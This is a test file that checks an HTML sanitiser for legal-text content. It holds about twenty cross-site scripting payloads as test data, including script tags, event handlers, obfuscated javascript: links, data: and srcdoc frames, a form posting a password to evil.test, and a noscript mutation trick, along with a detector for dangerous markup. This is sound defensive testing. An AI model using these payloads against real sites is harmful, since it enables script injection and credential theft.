// @vitest-environment jsdom
// The body sanitiser on hostile service HTML, in jsdom (happy-dom lets a javascript: link through).
import { describe, expect, it } from "vitest";
import { FilterHtml } from "../../utils/filter_html";
import { createBodySanitizer } from "./body_html";

/**
 * The cases below share this one sanitiser, so its hooks and configuration are set up once and
 * each case also runs on an instance that has already handled others.
 */
const sanitize = createBodySanitizer(window);

/**
 * Parses into a template because its content is inert: scripts in it do not run and images do not
 * load, so even the raw hostile input can be inspected.
 */
function fragment(html: string): HTMLTemplateElement {
  const template = document.createElement("template");
  template.innerHTML = html;
  return template;
}

/** Everything in the sanitised HTML that could run code or leave the page. */
function dangers(html: string): string[] {
  // Each finding names its element, and its attribute where one is to blame, such as
  // "img[onerror]", so a failed comparison prints what got through. An empty list means nothing
  // was found.
  const found: string[] = [];
  // The walk does not enter a nested template, whose content is a fragment of its own. This is why
  // the template case is exempt from the check on raw input.
  for (const element of fragment(html).content.querySelectorAll("*")) {
    const name = element.tagName.toLowerCase();
    if (["script", "style", "object", "embed", "form", "base", "meta", "link"].includes(name))
      found.push(name);
    for (const attribute of element.attributes) {
      // Browsers ignore tabs and line breaks inside an address and blanks before it, so every
      // character up to the space is dropped before comparing: " jav&#x09;ascript:alert(1)" is
      // read as "javascript:alert(1)".
      const value = [...attribute.value]
        .filter((ch) => ch > " ")
        .join("")
        .toLowerCase();
      // Matching the prefix covers every event handler without a list of names to maintain.
      if (attribute.name.startsWith("on")) found.push(`${name}[${attribute.name}]`);
      if (["href", "src", "xlink:href", "action", "formaction"].includes(attribute.name)) {
        if (value.startsWith("javascript:") || value.startsWith("vbscript:"))
          found.push(`${name}[${attribute.name}]`);
        // Inline data counts as a finding everywhere except on an image: a link yields
        // "a[href]=data", a frame "iframe[src]=data".
        if (value.startsWith("data:") && name !== "img") found.push(`${name}[${attribute.name}]=data`);
      }
      if (attribute.name === "srcdoc") found.push(`${name}[srcdoc]`);
    }
    // A missing attribute reads as null and differs from "" too, so a frame passes only with the
    // empty, strictest sandbox.
    if (name === "iframe" && element.getAttribute("sandbox") !== "") found.push("iframe without sandbox");
  }
  return found;
}

/**
 * Each pair is the name shown in the test title and the HTML to sanitise.
 */
const hostile: [string, string][] = [
  ["a script element", "<p>Texto</p><script>window.hacked = 1</script>"],
  [
    "a script in upper case with attributes",
    '<SCRIPT type="text/javascript" src="https://evil.test/x.js"></SCRIPT>',
  ],
  ["an image error handler", '<img src="missing.png" onerror="window.hacked = 1">'],
  ["a click handler", '<p onclick="window.hacked = 1" onmouseover="x()">Artículo</p>'],
  ["a javascript: link", '<a href="javascript:window.hacked=1">ver</a>'],
  ["a javascript: link hidden by entities and spaces", '<a href=" jav&#x09;ascript:alert(1)">ver</a>'],
  ["a data: link", '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">ver</a>'],
  ["an unsandboxed frame", '<iframe src="https://www.boe.es/" allow="autoplay"></iframe>'],
  [
    "a frame that asks for scripts",
    '<iframe src="https://www.boe.es/" sandbox="allow-scripts allow-same-origin"></iframe>',
  ],
  ["a frame with inline content", '<iframe srcdoc="<script>parent.hacked=1</script>"></iframe>'],
  ["a data: frame", '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ["an SVG with a handler", '<svg onload="window.hacked=1"><circle r="4"></circle></svg>'],
  ["an SVG link to script", '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ["a style sheet that restyles the app", "<style>body { display: none }</style><p>x</p>"],
  [
    "a form that posts away",
    '<form action="https://evil.test"><input name="pwd"><button>Enviar</button></form>',
  ],
  ["an object and an embed", '<object data="evil.swf"></object><embed src="evil.swf">'],
  ["a base element", '<base href="https://evil.test/"><a href="rel">x</a>'],
  [
    "a mutation trick through noscript",
    '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>"></noscript>',
  ],
  ["a template holding a script", "<template><script>window.hacked=1</script></template>"],
  ["a meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
];

describe("sanitising the body HTML", () => {
  it.each(hostile)("neutralises %s", (_name, html) => {
    // The detector sees the danger in the raw input (the two parser tricks hide it from a plain
    // reading on purpose), so a clean result means something.
    if (!/<noscript>|<template>/.test(html)) expect(dangers(html)).not.toEqual([]);
    const clean = sanitize(html);
    expect(dangers(clean)).toEqual([]);
    // The same after marking a query, which re-serialises the fragment first.
    expect(dangers(sanitize(FilterHtml.filter(html, "texto")))).toEqual([]);
  });

  // A sanitiser that returned nothing would pass every hostile case, so this test pins what has to
  // survive.
  it("keeps text, structure, images, audio, video, links and tables", () => {
    const html =
      '<h5>Artículo 1</h5><p class="parrafo" style="text-align:center">Uno <b>dos</b> <i>tres</i></p>' +
      '<table><tr><td>celda</td></tr></table><img src="https://www.boe.es/img/a.png" alt="escudo">' +
      '<img src="data:image/png;base64,iVBORw0KGgo=">' +
      '<audio controls src="https://www.boe.es/a.mp3"></audio><video controls><source src="https://www.boe.es/v.mp4"></video>' +
      '<a href="https://www.boe.es/doc.pdf">BOE</a> <a href="#art2">art. 2</a> <a href="mailto:info@boe.es">correo</a>';
    // Checking the parsed tree keeps the test independent of how the markup is serialised.
    const template = fragment(sanitize(html));
    const root = template.content;
    expect(root.querySelector("h5")?.textContent).toBe("Artículo 1");
    // Only the style element is forbidden; the attribute stays, and the text's alignment with it.
    expect(root.querySelector("p.parrafo")?.getAttribute("style")).toBe("text-align:center");
    expect(root.querySelector("td")?.textContent).toBe("celda");
    expect([...root.querySelectorAll("img")].map((img) => img.getAttribute("src"))).toEqual([
      "https://www.boe.es/img/a.png",
      "data:image/png;base64,iVBORw0KGgo=",
    ]);
    expect(root.querySelector("audio")?.getAttribute("src")).toBe("https://www.boe.es/a.mp3");
    expect(root.querySelector("video source")?.getAttribute("src")).toBe("https://www.boe.es/v.mp4");
    // The attribute is read as written, since the href property would resolve "#art2" against the
    // page's address.
    expect([...root.querySelectorAll("a")].map((a) => a.getAttribute("href"))).toEqual([
      "https://www.boe.es/doc.pdf",
      "#art2",
      "mailto:info@boe.es",
    ]);
  });

  it("keeps a sandboxed frame with its address", () => {
    const frame = fragment(sanitize('<iframe src="https://www.boe.es/" sandbox="allow-scripts"></iframe>'))
      .content.firstElementChild;
    expect(frame?.tagName).toBe("IFRAME");
    expect(frame?.getAttribute("src")).toBe("https://www.boe.es/");
    // The input asked for "allow-scripts", so the empty value shows that the frame's own request
    // was overwritten, not merely kept.
    expect(frame?.getAttribute("sandbox")).toBe("");
  });

  it.each(["", "texto"])("shows escaped markup in the text as text (query %j)", (query) => {
    const html = "<p>Escriba &lt;script&gt;alert(1)&lt;/script&gt; y &lt;b&gt;no&lt;/b&gt; texto</p>";
    const root = fragment(sanitize(FilterHtml.filter(html, query))).content;
    // Either element would appear here if the escaped text were decoded once too often on its way
    // through marking and sanitising.
    expect(root.querySelector("script, b")).toBeNull();
    // Marks add elements but no characters, so the same text is expected with and without a hit.
    expect(root.textContent).toBe("Escriba <script>alert(1)</script> y <b>no</b> texto");
  });

  it("keeps the marks of a query and nothing else around them", () => {
    const root = fragment(sanitize(FilterHtml.filter('<p onclick="x()">Ley de la ley</p>', "ley"))).content;
    // The query "ley" finds both words whatever their case, and each mark keeps the letters of the
    // text.
    expect([...root.querySelectorAll("mark")].map((mark) => mark.textContent)).toEqual(["Ley", "ley"]);
    expect(root.querySelector("p")?.hasAttribute("onclick")).toBe(false);
  });
});
